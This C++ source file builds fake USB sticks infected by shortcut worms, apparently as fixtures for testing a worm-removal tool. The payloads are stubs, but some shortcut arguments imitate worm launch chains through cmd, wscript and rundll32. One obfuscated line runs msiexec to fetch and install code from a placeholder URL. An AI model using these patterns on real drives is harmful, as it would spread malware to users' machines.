#include "fakes/worm_sticks.h"

#include <set>
#include <stdexcept>

#include "fakes/shortcut_writer.h"

namespace dw::fakes {

namespace {

constexpr std::uint32_t kHiddenSystem = 0x06;
constexpr std::uint32_t kArchive = 0x20;
constexpr std::uint32_t kWormFileValue = 0x26;  // hidden + system + archive

constexpr StickRole kWorm = StickRole::kWorm;
constexpr StickRole kOwners = StickRole::kOwners;
constexpr StickRole kAlone = StickRole::kLeftAlone;

const std::string kCmd = "C:\\Windows\\System32\\cmd.exe";
const std::string kShell32 = "%SystemRoot%\\System32\\SHELL32.dll";

// ASCII text as Windows writes it into its own small files.
std::string Utf16(const std::string& ascii) {
  std::string bytes = "\xff\xfe";
  for (const char c : ascii) {
    bytes += c;
    bytes += '\0';
  }
  return bytes;
}

// Content that begins as a real file of its kind begins, long enough to be no empty stand-in.
std::string Pdf(const std::string& title) {
  return "%PDF-1.7\n%\xe2\xe3\xcf\xd3\n1 0 obj\n<< /Title (" + title + ") >>\nendobj\n";
}
std::string Office(const std::string& part) {
  return std::string("PK\x03\x04\x14\x00\x06\x00", 8) + "[Content_Types].xml " + part;
}
std::string Jpeg(const std::string& what) {
  return std::string("\xff\xd8\xff\xe0\x00\x10JFIF\x00", 11) + what;
}
std::string Png(const std::string& what) {
  return std::string("\x89PNG\r\n\x1a\n\x00\x00\x00\x0dIHDR", 16) + what;
}
std::string Mp3(const std::string& what) {
  return std::string("ID3\x04\x00\x00\x00\x00\x00\x21", 10) + what;
}
std::string Program(const std::string& what) {
  return std::string("MZ\x90\x00\x03\x00\x00\x00\x04\x00", 10) + "This program cannot be run in " +
         "DOS mode. " + what;
}

// A shortcut to `target`, written as Windows writes one: link info and ID list both.
std::string Lnk(const std::string& target, const std::string& arguments,
                const std::string& icon = {}, std::int32_t iconIndex = 0) {
  ShortcutSpec spec;
  spec.idListPath = target;
  spec.linkInfoPath = target;
  spec.arguments = arguments;
  spec.iconLocation = icon;
  spec.iconIndex = iconIndex;
  return WriteShortcut(spec);
}

class StickBuilder {
 public:
  StickBuilder(std::string name, std::string family) {
    stick_.name = std::move(name);
    stick_.family = std::move(family);
  }
  StickBuilder& Folder(const std::string& path, std::uint32_t attributes, StickRole role) {
    stick_.entries.push_back({path, true, attributes, {}, role});
    return *this;
  }
  StickBuilder& File(const std::string& path, std::uint32_t attributes, std::string bytes,
                     StickRole role) {
    stick_.entries.push_back({path, false, attributes, std::move(bytes), role});
    return *this;
  }
  StickBuilder& BlankFolder(const std::string& name, const std::string& newName) {
    stick_.blankFolder = name;
    stick_.newName = newName;
    return *this;
  }
  // What systems and owners leave on any stick; nothing of it is ever offered.
  StickBuilder& LeftBySystemsAndOwners() {
    const std::string svi = "System Volume Information";
    const std::string bin = "$RECYCLE.BIN";
    const std::string sid = bin + "/S-1-5-21-1004336348-1177238915-682003330-1001";
    Folder(svi, kHiddenSystem, kAlone);
    File(svi + "/IndexerVolumeGuid", kArchive, Utf16("{2B9B1A4C-5E4D-4F0A-9C1E-3F2A7B6C8D90}"),
         kAlone);
    File(svi + "/WPSettings.dat", kArchive, std::string("\x0c\x00\x00\x00\x01\x02\x03\x04", 8),
         kAlone);
    Folder(bin, kHiddenSystem, kAlone);
    Folder(sid, kHiddenSystem, kAlone);
    File(sid + "/desktop.ini", kWormFileValue,
         Utf16("[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n"), kAlone);
    Folder("FOUND.000", kHiddenSystem, kAlone);
    File("FOUND.000/FILE0000.CHK", kArchive, "lost clusters", kAlone);
    Folder(".Trashes", kHiddenSystem, kAlone);
    Folder(".Trashes/501", 0x02, kAlone);
    Folder(".fseventsd", 0x02, kAlone);
    File(".fseventsd/fseventsd-uuid", kArchive, "6F4E1D2C-0B9A-4E3F-8D7C-1A2B3C4D5E6F", kAlone);
    Folder(".Spotlight-V100", kHiddenSystem, kAlone);
    Folder(".Spotlight-V100/Store-V2", 0x00, kAlone);
    File(".Spotlight-V100/VolumeConfiguration.plist", kArchive, "<?xml version=\"1.0\"?>", kAlone);
    File(".DS_Store", 0x22,
         std::string("\x00\x00\x00\x01"
                     "Bud1",
                     8),
         kAlone);
    File("._Notes.txt", 0x22, std::string("\x00\x05\x16\x07\x00\x02\x00\x00", 8), kAlone);
    Folder(".Trash-1000", 0x00, kAlone);
    Folder(".Trash-1000/files", 0x00, kAlone);
    File(".Trash-1000/files/old.txt", kArchive, "thrown away", kAlone);
    // A folder its owner hid: hidden alone, no system bit.
    Folder("private", 0x02, kAlone);
    File("private/diary.txt", kArchive, "dear diary", kAlone);
    // The owner's own shortcuts: to a folder on C:, to the command prompt alone, and to a
    // script host on a script that is not on this stick.
    ShortcutSpec folder;
    folder.idListPath = folder.linkInfoPath = "C:\\Users\\ann\\Documents\\Work";
    folder.fileAttributes = 0x10;
    File("Work.lnk", kArchive, WriteShortcut(folder), kAlone);
    File("Command Prompt.lnk", kArchive, Lnk(kCmd, ""), kAlone);
    File("Nightly backup.lnk", kArchive,
         Lnk("C:\\Windows\\System32\\wscript.exe", "D:\\scripts\\backup.vbs"), kAlone);
    return *this;
  }
  WormStick Done() { return std::move(stick_); }

 private:
  WormStick stick_;
};

// Every root file and folder hidden + system, a shortcut of the same name in its place that
// starts the script and then the owner's entry.
WormStick VbsWorm() {
  const std::string start = "/c start helper.vbe&start ";
  return StickBuilder("vbs", "VBS shortcut worm")
      .File("My Report.docx", kWormFileValue, Office("word/document.xml"), kOwners)
      .File("My Report.docx.lnk", kArchive,
            Lnk(kCmd, start + "My\" \"Report.docx&exit", kShell32, 1), kWorm)
      .Folder("Photos", kHiddenSystem, kOwners)
      .File("Photos/beach.jpg", kArchive, Jpeg("sand and sea"), kOwners)
      .Folder("Photos/2023", 0x00, kOwners)
      .File("Photos/2023/kid.png", kArchive, Png("first steps"), kOwners)
      .File("Photos.lnk", kArchive, Lnk(kCmd, start + "explorer Photos&exit", kShell32, 3), kWorm)
      .File("notes.txt", kWormFileValue, "buy milk\r\n", kOwners)
      // Padded past 2 MiB after its end, which Windows never reads.
      .File("notes.txt.lnk", kArchive,
            Lnk(kCmd, start + "notes.txt&exit", kShell32, 70) + std::string(2u << 20, '\0'), kWorm)
      .File("helper.vbe", kWormFileValue, "#@~^XQMAAA==@#@&d2 x,Z~xP\"Z~{@#@&^#~@", kWorm)
      .LeftBySystemsAndOwners()
      .Done();
}

// The root's content moved into a hidden + system folder with a blank name and a drive icon;
// one shortcut named after the drive starts a "~" DLL in the root.
WormStick Gamarue() {
  const std::string blank = "\xe2\x80\x83";  // U+2003, an em space
  ShortcutSpec shortcut;
  shortcut.linkInfoPath = "C:\\WINDOWS\\system32\\rundll32.exe";
  shortcut.arguments = "~$WQWQ.FAT32,_ldr@16 desktop.ini RET TLB";
  shortcut.iconLocation = kShell32;
  shortcut.iconIndex = 7;
  return StickBuilder("gamarue", "Gamarue")
      .BlankFolder(blank, "Recovered files")
      .Folder(blank, kHiddenSystem, kOwners)
      .File(blank + "/desktop.ini", kHiddenSystem,
            "[.ShellClassInfo]\r\nIconResource=%SystemRoot%\\system32\\SHELL32.dll,7\r\n", kOwners)
      .File(blank + "/CV.pdf", kArchive, Pdf("Curriculum vitae"), kOwners)
      .Folder(blank + "/Music", 0x00, kOwners)
      .File(blank + "/Music/song.mp3", kArchive, Mp3("a song"), kOwners)
      .File("KINGSTON.lnk", kArchive, WriteShortcut(shortcut), kWorm)
      .File("~$WQWQ.FAT32", kWormFileValue, Program("loader"), kWorm)
      .LeftBySystemsAndOwners()
      .Done();
}

// The owner's files in a folder named U+00A0; a signed program, the DLL it loads and a data
// file in a hidden + system RECYCLER.BIN that looks like a recycle bin. The data file is of no
// known kind, so the folder stays, shown again: only the program the shortcut runs goes.
WormStick PlugX() {
  const std::string blank = "\xc2\xa0";
  ShortcutSpec shortcut;
  shortcut.idListPath = kCmd;
  shortcut.environmentTarget = "%windir%\\system32\\cmd.exe";
  shortcut.arguments = "/q /c \"RECYCLER.BIN\\files\\AvastSvc.exe\"";
  shortcut.iconLocation = kShell32;
  shortcut.iconIndex = 7;
  shortcut.showCommand = 7;
  return StickBuilder("plugx", "PlugX")
      .BlankFolder(blank, "Recovered files")
      .Folder(blank, kHiddenSystem, kOwners)
      .File(blank + "/thesis.docx", kArchive, Office("word/document.xml"), kOwners)
      .File(blank + "/budget.xlsx", kArchive, Office("xl/workbook.xml"), kOwners)
      .Folder("RECYCLER.BIN", kHiddenSystem, kOwners)
      .File("RECYCLER.BIN/desktop.ini", kHiddenSystem,
            "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n", kOwners)
      .Folder("RECYCLER.BIN/files", 0x06, kOwners)
      .File("RECYCLER.BIN/files/AvastSvc.exe", kArchive, Program("signed host"),
            StickRole::kWormInside)
      .File("RECYCLER.BIN/files/wsc.dll", kArchive, Program("side-loaded"), kOwners)
      .File("RECYCLER.BIN/files/AvastAuth.dat", kArchive, std::string("\x5a\x17\x00\x9c\xee", 5),
            kOwners)
      .File("USB DISK.lnk", kArchive, WriteShortcut(shortcut), kWorm)
      .LeftBySystemsAndOwners()
      .Done();
}

// One folder-looking shortcut that feeds a file with an odd extension to cmd.
WormStick RaspberryRobin() {
  ShortcutSpec shortcut;
  shortcut.idListPath = shortcut.linkInfoPath = kCmd;
  shortcut.arguments = "/RCmD<qjM.chK&&exit";
  shortcut.iconLocation = kShell32;
  shortcut.iconIndex = 3;  // a folder
  shortcut.showCommand = 7;
  return StickBuilder("raspberry-robin", "Raspberry Robin")
      .File("Recovery.lnk", kArchive, WriteShortcut(shortcut), kWorm)
      .File("qjM.chK", kHiddenSystem,
            "   ^s^e^t A=ms^iexec\r\n%A% /q /i \"http://example.invalid/q\"\r\n", kWorm)
      .Folder("Archive", kHiddenSystem, kOwners)
      .File("Archive/photos.zip", kArchive, Office("photos"), kOwners)
      .File("Recipes.docx", kArchive, Office("word/document.xml"), kOwners)
      .LeftBySystemsAndOwners()
      .Done();
}

// A script in a hidden folder, started by the drive letter of the PC the worm spread from.
WormStick TangerineTurkey() {
  return StickBuilder("tangerine-turkey", "Tangerine Turkey")
      .File("USB Drive.lnk", kArchive,
            Lnk("C:\\Windows\\System32\\wscript.exe", "E:\\rootdir\\x817994.vbs", kShell32, 7),
            kWorm)
      .Folder("rootdir", 0x02, kWorm)
      .File("rootdir/x817994.vbs", kArchive, "On Error Resume Next\r\nSet s = CreateObject(1)\r\n",
            kWorm)
      .File("Thesis.docx", kArchive, Office("word/document.xml"), kOwners)
      .Folder("Music", kHiddenSystem, kOwners)
      .File("Music/song.mp3", kArchive, Mp3("another song"), kOwners)
      .LeftBySystemsAndOwners()
      .Done();
}

// A copy of the worm's program beside each of the owner's hidden folders, named after it, the
// same bytes each time; a document of the owner's hidden with the worms' attribute value.
WormStick Clones() {
  const std::string copy = Program("a copy of itself with a folder icon");
  return StickBuilder("clones", "folder clones")
      .Folder("Photos", kHiddenSystem, kOwners)
      .File("Photos/beach.jpg", kArchive, Jpeg("sand and sea"), kOwners)
      .Folder("School", kHiddenSystem, kOwners)
      .File("School/essay.docx", kArchive, Office("word/document.xml"), kOwners)
      .File("Photos.exe", kArchive, copy, kWorm)
      .File("School.exe", kArchive, copy, kWorm)
      .File("Thesis.pdf", kWormFileValue, Pdf("Thesis"), kOwners)
      .LeftBySystemsAndOwners()
      .Done();
}

// No worm at all: the owner's shortcut to a program on the stick and an Office lock file beside
// what every stick holds.
WormStick Clean() {
  return StickBuilder("clean", "clean stick")
      .Folder("PortableApps", 0x00, kAlone)
      .Folder("PortableApps/Notepad", 0x00, kAlone)
      .File("PortableApps/Notepad/notepad.exe", kArchive, Program("an editor"), kAlone)
      .File("Notepad.lnk", kArchive, Lnk("E:\\PortableApps\\Notepad\\notepad.exe", ""), kAlone)
      .File("Notes.txt", kArchive, "plain notes", kAlone)
      .File("~$Report.docx", 0x22, "ann", kAlone)
      .LeftBySystemsAndOwners()
      .Done();
}

}  // namespace

std::vector<std::string> WormStick::RootNames(StickRole role) const {
  std::vector<std::string> names;
  for (const StickEntry& entry : entries) {
    if (entry.role == role && entry.path.find('/') == std::string::npos) {
      names.push_back(entry.path);
    }
  }
  return names;
}

std::vector<std::string> WormStick::WormInside() const {
  std::vector<std::string> paths;
  for (const StickEntry& entry : entries) {
    if (entry.role == StickRole::kWormInside) paths.push_back(entry.path);
  }
  return paths;
}

std::string WormStick::NameAfterYes(const std::string& rootName) const {
  return rootName == blankFolder ? newName : rootName;
}

std::vector<WormStick> WormSticks() {
  return {VbsWorm(), Gamarue(), PlugX(), RaspberryRobin(), TangerineTurkey(), Clones(), Clean()};
}

WormStick WormStickNamed(const std::string& name) {
  for (WormStick& stick : WormSticks()) {
    if (stick.name == name) return std::move(stick);
  }
  throw std::invalid_argument("no test stick named " + name);
}

std::string RootPart(const std::string& path) {
  return path.substr(0, path.find('/'));
}

StickTree PlantedTree(const WormStick& stick) {
  StickTree tree;
  for (const StickEntry& e : stick.entries) tree[e.path] = {e.isFolder, e.attributes, e.bytes};
  return tree;
}

StickTree TreeAfterYes(const StickTree& before, const WormStick& stick) {
  std::map<std::string, StickRole> roles;
  std::set<std::string> alone;
  for (const StickEntry& e : stick.entries) {
    if (e.path == RootPart(e.path)) roles[e.path] = e.role;
    if (e.role == StickRole::kWormInside) alone.insert(e.path);
  }
  StickTree after;
  for (const auto& [path, node] : before) {
    if (alone.count(path) != 0) continue;
    const std::string root = RootPart(path);
    const auto role = roles.find(root);
    if (role == roles.end()) throw std::invalid_argument("not on the stick: " + path);
    if (role->second == StickRole::kWorm) continue;
    TreeNode left = node;
    std::string at = path;
    if (role->second == StickRole::kOwners) {
      at = stick.NameAfterYes(root) + path.substr(root.size());
      if (path == root) left.attributes &= ~kHiddenSystem;
    }
    after[at] = left;
  }
  return after;
}

StickTree ContentAt(const StickTree& tree, const std::string& rootName) {
  StickTree part;
  for (const auto& [path, node] : tree) {
    if (RootPart(path) == rootName) part[path] = {node.isFolder, 0, node.bytes};
  }
  return part;
}

}  // namespace dw::fakes
